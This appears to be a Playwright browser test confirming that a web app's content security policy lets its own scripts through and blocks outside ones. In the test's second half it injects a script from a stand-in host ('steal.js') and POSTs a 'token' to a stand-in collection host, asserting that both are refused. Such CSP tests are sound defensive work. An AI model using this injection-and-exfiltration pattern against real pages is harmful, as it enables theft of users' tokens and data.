// The app's page comes with its content security policy, from the stand-in as from the page
// itself: the app's own scripts and connections go through a whole login and a list, while a
// script or a connection of another origin is refused.
import { expect, fingerTap, test } from './fixtures';
import { login, MAIN, openTab } from './main_app';

declare global {
  interface Window {
    __refused?: string[];
  }
}

test('the page refuses outside scripts and connections, and lets the app\'s own through', async ({ page, policyRefusals }) => {
  await page.addInitScript(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (event) => window.__refused!.push(`${event.effectiveDirective} ${event.blockedURI}`));
  });
  const served = page.waitForResponse((response) => response.request().resourceType() === 'document');
  await login(page, 'admin');
  expect((await served).headers()['content-security-policy']).toMatch(
    /^default-src 'self'; script-src 'self' 'sha256-[^']+' 'sha256-[^']+'; style-src 'self' 'unsafe-inline'; style-src-elem 'self' 'sha256-[^']+'; style-src-attr 'unsafe-inline'; img-src 'self' data: blob: http:\/\/localhost:\*; font-src 'self' data:; connect-src 'self' http:\/\/localhost:\*; frame-src 'none'; object-src 'none'; base-uri 'self'; frame-ancestors 'self'$/,
  );
  await openTab(page, '工作');
  await fingerTap(page.locator(MAIN).getByRole('button', { name: '退料管理' }));
  await expect(page.getByTestId('return-register-row').first()).toBeVisible();
  expect(await page.evaluate(() => window.__refused)).toEqual([]);

  await page.evaluate(() => {
    const script = document.createElement('script');
    script.src = 'https://scripts.example.com/steal.js';
    document.head.appendChild(script);
    void fetch('https://collect.example.com/', { method: 'POST', body: 'token' }).catch(() => undefined);
  });
  // Refused by the page's own policy and by the one it came with alike: each is told by both.
  await expect.poll(() => page.evaluate(() => [...(window.__refused ?? [])].sort())).toEqual([
    'connect-src https://collect.example.com/',
    'connect-src https://collect.example.com/',
    'script-src-elem https://scripts.example.com/steal.js',
    'script-src-elem https://scripts.example.com/steal.js',
  ]);
  // The browser's log tells the same refusals, and nothing else.
  expect(policyRefusals.splice(0).every((refusal) => /scripts\.example\.com\/steal\.js|collect\.example\.com\//.test(refusal))).toBe(true);
});
